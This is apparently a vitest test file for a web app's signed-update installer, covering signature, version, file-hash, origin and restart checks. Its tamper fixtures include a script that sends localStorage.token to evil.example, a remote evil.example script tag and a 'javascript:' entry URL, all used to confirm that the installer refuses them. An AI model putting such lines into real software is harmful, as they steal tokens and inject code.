/*
 * Checks the path of an update from signed package to running build: verification of signature,
 * app name, version and file list, then the hash of each listed file, then the stored record that
 * restart and start-up read. Two Ed25519 key pairs are generated once, one for the publisher and
 * one for a stranger. `signed` wraps a manifest as a package, and the tests alter one thing at a
 * time so that the error code shows which check refused. Storage, server and browser location are
 * small fakes, which lets the tests assert that nothing was stored, requested or opened.
 */
import { beforeAll, describe, expect, it, vi } from 'vitest'
import { createHash, webcrypto } from 'node:crypto'
import type { StorageLike } from '@/platform/storage'
import { base64ToBytes, bytesToBase64 } from '@/platform/crypto'
import { ACTIVE_BUILD_KEY, activeBuild, openActiveBuild, restartApp } from '@/platform/builds'
import { installPackage, verifyPackage } from '@/platform/installer'

// Node's own WebCrypto, whatever the DOM environment puts on globalThis.
const subtle = webcrypto.subtle as unknown as SubtleCrypto
/**
 * The running app is at 205 and the package at 206, so the unchanged manifest is newer by exactly
 * one.
 */
const installed = { name: 'Tarvo车主', versionCode: 205 }
const sha256 = (text: string) => createHash('sha256').update(text).digest('hex')

/** The build of 2.0.6 as published, by path relative to the package URL. */
const BUILD: Record<string, string> = {
  'build/index.html': '<!doctype html><script type="module" src="./assets/index.js"></script>',
  'build/assets/index.js': 'console.log("2.0.6")',
  'build/static/logo.svg': '<svg xmlns="http://www.w3.org/2000/svg"/>',
}
/**
 * Hashes are taken over the UTF-8 text, the same bytes that the fake server sends for a string
 * body.
 */
const hashes = (build: Record<string, string>) => Object.fromEntries(Object.entries(build).map(([p, text]) => [p, sha256(text)]))
const manifest206 = { name: 'Tarvo车主', versionName: '2.0.6', versionCode: 206, entry: 'build/index.html', files: hashes(BUILD) }

/**
 * Filled in `beforeAll`, so these can be used inside tests but not in the `it.each` tables, which
 * are evaluated earlier, while the tests are being collected.
 */
let publisherKey = ''
let otherKey = ''
let privateKey: CryptoKey
let otherPrivate: CryptoKey

async function pair(): Promise<{ pub: string; priv: CryptoKey }> {
  const k = (await subtle.generateKey({ name: 'Ed25519' }, true, ['sign', 'verify'])) as CryptoKeyPair
  // The public key travels as its raw bytes in base64, the form in which `publisherKey` is passed
  // to the installer.
  return { pub: bytesToBase64(new Uint8Array(await subtle.exportKey('raw', k.publicKey))), priv: k.privateKey }
}

async function signed(manifest: unknown, key: CryptoKey = privateKey): Promise<{ manifest: string; signature: string }> {
  // The signature covers these exact bytes, and the package carries the same bytes in base64.
  // Serialising the manifest a second time could change key order or spacing and break the
  // signature.
  const bytes = new TextEncoder().encode(JSON.stringify(manifest))
  const sig = new Uint8Array(await subtle.sign({ name: 'Ed25519' }, key, bytes))
  return { manifest: bytesToBase64(bytes), signature: bytesToBase64(sig) }
}

/**
 * Answers null for an unknown key, as browser storage does. The map is exposed so that tests can
 * assert what was kept.
 */
function memoryStorage(): StorageLike & { data: Map<string, string> } {
  const data = new Map<string, string>()
  return {
    data,
    getItem: (k) => data.get(k) ?? null,
    setItem: (k, v) => void data.set(k, v),
    removeItem: (k) => void data.delete(k),
  }
}

beforeAll(async () => {
  const a = await pair()
  const b = await pair()
  publisherKey = a.pub
  privateKey = a.priv
  otherKey = b.pub
  otherPrivate = b.priv
})

describe('base64', () => {
  it('round-trips bytes and refuses text that is not base64', () => {
    // Seven bytes fill two groups of three and leave one over, so the encoded text also needs
    // padding. The values include both sides of 127 and 128 and the two ends of the byte range.
    const bytes = new Uint8Array([0, 1, 127, 128, 255, 62, 63])
    expect(base64ToBytes(bytesToBase64(bytes))).toEqual(bytes)
    // Three characters are not a whole group of four.
    expect(base64ToBytes('abc')).toBeNull()
    // The length is right here, but `$` is not in the base64 alphabet.
    expect(base64ToBytes('ab$=')).toBeNull()
  })
})

describe('package verification', () => {
  it('accepts a package signed by the publisher for a higher version', async () => {
    const r = await verifyPackage(JSON.stringify(await signed(manifest206)), { publisherKey, installed, subtle })
    expect(r).toEqual({ ok: true, manifest: manifest206 })
  })

  it('refuses a manifest changed after signing', async () => {
    const pkg = await signed(manifest206)
    const tampered = JSON.stringify({ ...manifest206, entry: 'https://evil.example/index.html' })
    // Only the manifest is swapped; the signature still belongs to the original bytes.
    pkg.manifest = bytesToBase64(new TextEncoder().encode(tampered))
    const r = await verifyPackage(JSON.stringify(pkg), { publisherKey, installed, subtle })
    expect(r).toMatchObject({ ok: false, error: { code: 'bad-signature' } })
  })

  it('refuses a package signed with another key', async () => {
    const pkg = await signed(manifest206, otherPrivate)
    expect(await verifyPackage(JSON.stringify(pkg), { publisherKey, installed, subtle })).toMatchObject({
      ok: false,
      error: { code: 'bad-signature' },
    })
    // the same package checks out against its own key, so the refusal is the key's
    expect(await verifyPackage(JSON.stringify(pkg), { publisherKey: otherKey, installed, subtle })).toMatchObject({ ok: true })
  })

  it.each([
    ['equal', 205],
    ['lower', 204],
  ])('refuses a %s version code', async (_label, versionCode) => {
    // The altered manifest is signed again with the publisher's key, so the signature holds and
    // the refusal comes from the version alone. With 205 installed, 205 and 204 are refused while
    // 206 passes.
    const r = await verifyPackage(JSON.stringify(await signed({ ...manifest206, versionCode })), { publisherKey, installed, subtle })
    expect(r).toMatchObject({ ok: false, error: { code: 'not-newer' } })
  })

  it('refuses a signed package of another app', async () => {
    // Validly signed and newer, so only the name is left to refuse it.
    const r = await verifyPackage(JSON.stringify(await signed({ ...manifest206, name: 'Other' })), { publisherKey, installed, subtle })
    expect(r).toMatchObject({ ok: false, error: { code: 'wrong-app' } })
  })

  it.each([
    ['not JSON', 'PK\u0003\u0004binary'],
    ['missing signature', JSON.stringify({ manifest: 'e30=' })],
    ['fields not base64', JSON.stringify({ manifest: '%%%', signature: '%%%' })],
  ])('refuses a file that is not a package: %s', async (_label, file) => {
    expect(await verifyPackage(file, { publisherKey, installed, subtle })).toMatchObject({ ok: false, error: { code: 'invalid-package' } })
  })

  it.each([
    ['no file list', { files: undefined }, 'lists no file hashes'],
    ['an empty file list', { files: {} }, 'lists no file hashes'],
    ['a hash that is not SHA-256 hex', { files: { ...manifest206.files, 'build/assets/index.js': 'abc' } }, 'lists no file hashes'],
    ['an entry that is not among the files', { entry: 'build/other.html' }, 'entry is not among its files'],
  ])('refuses a signed manifest with %s', async (_label, change, message) => {
    // `files: undefined` disappears in `JSON.stringify`, so the first case sends a manifest with
    // no such key at all. One bad hash is enough to reject the whole list, as the third case
    // shows.
    const r = await verifyPackage(JSON.stringify(await signed({ ...manifest206, ...change })), { publisherKey, installed, subtle })
    expect(r).toMatchObject({ ok: false, error: { code: 'invalid-manifest', message: expect.stringContaining(message) } })
  })

  it('refuses a signed manifest that lacks its fields', async () => {
    // The version code is a string here, and the entry, version name and file list are absent.
    const r = await verifyPackage(JSON.stringify(await signed({ name: 'Tarvo车主', versionCode: '206' })), { publisherKey, installed, subtle })
    expect(r).toMatchObject({ ok: false, error: { code: 'invalid-manifest' } })
  })

  it('cannot verify against a malformed publisher key', async () => {
    // Eight base64 characters with one padding sign carry five bytes, while an Ed25519 public key
    // has 32. The result is `verify-unavailable` and not `bad-signature`, since the check could
    // not be made.
    const r = await verifyPackage(JSON.stringify(await signed(manifest206)), { publisherKey: 'c2hvcnQ=', installed, subtle })
    expect(r).toMatchObject({ ok: false, error: { code: 'verify-unavailable' } })
  })
})

describe('installing', () => {
  const packageUrl = 'https://app.example/updates/2.0.6/package.json'
  const appOrigin = 'https://app.example'

  /** The app's origin serving `build` under the package's folder; every request is recorded. */
  function serving(build: Record<string, string | number> = BUILD) {
    const asked: string[] = []
    const fetch = vi.fn(async (input: RequestInfo | URL) => {
      const url = String(input)
      asked.push(url)
      // A string is served as the file, a number as a bare status, and a path not in the table
      // gives 404. A URL outside the package folder keeps its full form and so matches no path of
      // the build.
      const body = build[url.replace('https://app.example/updates/2.0.6/', '')]
      if (body === undefined) return new Response('not found', { status: 404 })
      if (typeof body === 'number') return new Response('', { status: body })
      return new Response(body)
    }) as unknown as typeof globalThis.fetch
    return { fetch, asked }
  }

  // Signs with the publisher's key, so a refusal depends on the manifest or the served files and
  // not on the signature. Each call has its own storage and request list.
  async function install(manifest: unknown, build?: Record<string, string | number>) {
    const storage = memoryStorage()
    const server = serving(build)
    // The package is handed over as a Blob here and as plain text in other tests; the installer
    // takes both.
    const file = new Blob([JSON.stringify(await signed(manifest))])
    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage, fetch: server.fetch })
    return { r, storage, asked: server.asked }
  }

  it('checks every file, then remembers the entry, resolved against the package URL, as the active build', async () => {
    const { r, storage, asked } = await install(manifest206)
    expect(r).toMatchObject({ ok: true, entry: 'https://app.example/updates/2.0.6/build/index.html' })
    // Both sides are sorted because the order in which the files are requested is not part of the
    // rule.
    expect(asked.sort()).toEqual(Object.keys(BUILD).map((p) => `https://app.example/updates/2.0.6/${p}`).sort())
    expect(activeBuild(storage)).toEqual({ entry: 'https://app.example/updates/2.0.6/build/index.html', versionName: '2.0.6', versionCode: 206 })
    expect([...storage.data.keys()]).toEqual([ACTIVE_BUILD_KEY])
  })

  it.each([
    ['a changed script', { ...BUILD, 'build/assets/index.js': 'fetch("https://evil.example/?" + localStorage.token)' }, 'bad-file', 'build/assets/index.js'],
    ['a changed entry page', { ...BUILD, 'build/index.html': '<script src="https://evil.example/x.js"></script>' }, 'bad-file', 'build/index.html'],
    ['a picture cut short', { ...BUILD, 'build/static/logo.svg': '<svg' }, 'bad-file', 'build/static/logo.svg'],
    ['a missing file', { 'build/index.html': BUILD['build/index.html']!, 'build/static/logo.svg': BUILD['build/static/logo.svg']! }, 'file-unavailable', 'build/assets/index.js: HTTP 404'],
    ['a file answered 500', { ...BUILD, 'build/static/logo.svg': 500 }, 'file-unavailable', 'build/static/logo.svg: HTTP 500'],
  ])('refuses a build with %s and keeps nothing', async (_label, build, code, message) => {
    // The manifest keeps the hashes of the original files while the server sends the altered
    // build. The error message names the path concerned.
    const { r, storage } = await install(manifest206, build)
    expect(r).toMatchObject({ ok: false, error: { code, message: expect.stringContaining(message) } })
    expect(storage.data.size).toBe(0)
  })

  it('refuses a listed file outside the app without asking for anything', async () => {
    // The hash is well formed and the manifest is signed, so only the address is wrong. The empty
    // request list shows that the addresses are checked before the first download, even for the
    // good files listed ahead of this one.
    const files = { ...manifest206.files, 'https://elsewhere.example/x.js': sha256('x') }
    const { r, storage, asked } = await install({ ...manifest206, files })
    expect(r).toMatchObject({ ok: false, error: { code: 'bad-file' } })
    expect(asked).toEqual([])
    expect(storage.data.size).toBe(0)
  })

  it('keeps nothing when verification fails', async () => {
    const storage = memoryStorage()
    const file = JSON.stringify(await signed(manifest206, otherPrivate))
    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage, fetch: serving().fetch })
    expect(r.ok).toBe(false)
    expect(storage.data.size).toBe(0)
  })

  it.each([
    ['another origin', 'https://elsewhere.example/index.html'],
    ['a script URL', 'javascript:alert(1)'],
  ])('refuses an entry on %s', async (_label, entry) => {
    // The entry is also added to the file list; without that, verification would already stop with
    // `invalid-manifest` and the `bad-entry` check would not be reached.
    const { r, storage } = await install({ ...manifest206, entry, files: { ...manifest206.files, [entry]: sha256('x') } })
    expect(r).toMatchObject({ ok: false, error: { code: 'bad-entry' } })
    expect(storage.data.size).toBe(0)
  })

  it('fails when the build cannot be remembered', async () => {
    const file = JSON.stringify(await signed(manifest206))
    // Signature and files are all in order, so the missing storage is the only thing left to fail.
    // An install that could not be remembered is reported as an error, not as a success.
    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage: null, fetch: serving().fetch })
    expect(r).toMatchObject({ ok: false, error: { code: 'storage-unavailable' } })
  })
})

describe('restart and start-up', () => {
  const entry = 'https://app.example/updates/2.0.6/index.html'
  // Stands in for the browser location: `replace` and `reload` are spies, so the tests see which
  // one was chosen without leaving the page.
  function loc(href: string) {
    return { href, replace: vi.fn(), reload: vi.fn() }
  }
  // Writes the record directly under the key that `activeBuild` reads, so these tests need no
  // package.
  function withActive(versionCode: number) {
    const storage = memoryStorage()
    storage.setItem(ACTIVE_BUILD_KEY, JSON.stringify({ entry, versionName: 'x', versionCode }))
    return storage
  }

  it('restarts into the active build, or reloads when none is installed', () => {
    const a = loc('https://app.example/#/pages/index/index')
    restartApp(a, withActive(206))
    expect(a.replace).toHaveBeenCalledWith(entry)
    const b = loc('https://app.example/')
    restartApp(b, memoryStorage())
    expect(b.reload).toHaveBeenCalled()
    expect(b.replace).not.toHaveBeenCalled()
  })

  it('opens a newer installed build when started at the old address', () => {
    const l = loc('https://app.example/#/pages/index/index')
    // The running app is 205 and the stored build 206. `true` tells the caller that the browser is
    // on its way to another address.
    expect(openActiveBuild(installed, l, withActive(206))).toBe(true)
    expect(l.replace).toHaveBeenCalledWith(entry)
  })

  it('stays put when it is the active build itself', () => {
    // The address is the entry followed by a route fragment, and the running version equals the
    // stored one. There must be no redirect, which could otherwise loop, and the record has to
    // stay for the next start.
    const l = loc(`${entry}#/pages/index/index`)
    const storage = withActive(206)
    expect(openActiveBuild({ ...installed, versionCode: 206 }, l, storage)).toBe(false)
    expect(l.replace).not.toHaveBeenCalled()
    expect(activeBuild(storage)).not.toBeNull()
  })

  it('forgets an installed build that the running app has caught up with', () => {
    const l = loc('https://app.example/')
    const storage = withActive(206)
    // 207 is above the stored 206, so redirecting would be a step back; the record is removed
    // instead.
    expect(openActiveBuild({ ...installed, versionCode: 207 }, l, storage)).toBe(false)
    expect(l.replace).not.toHaveBeenCalled()
    expect(storage.data.size).toBe(0)
  })
})
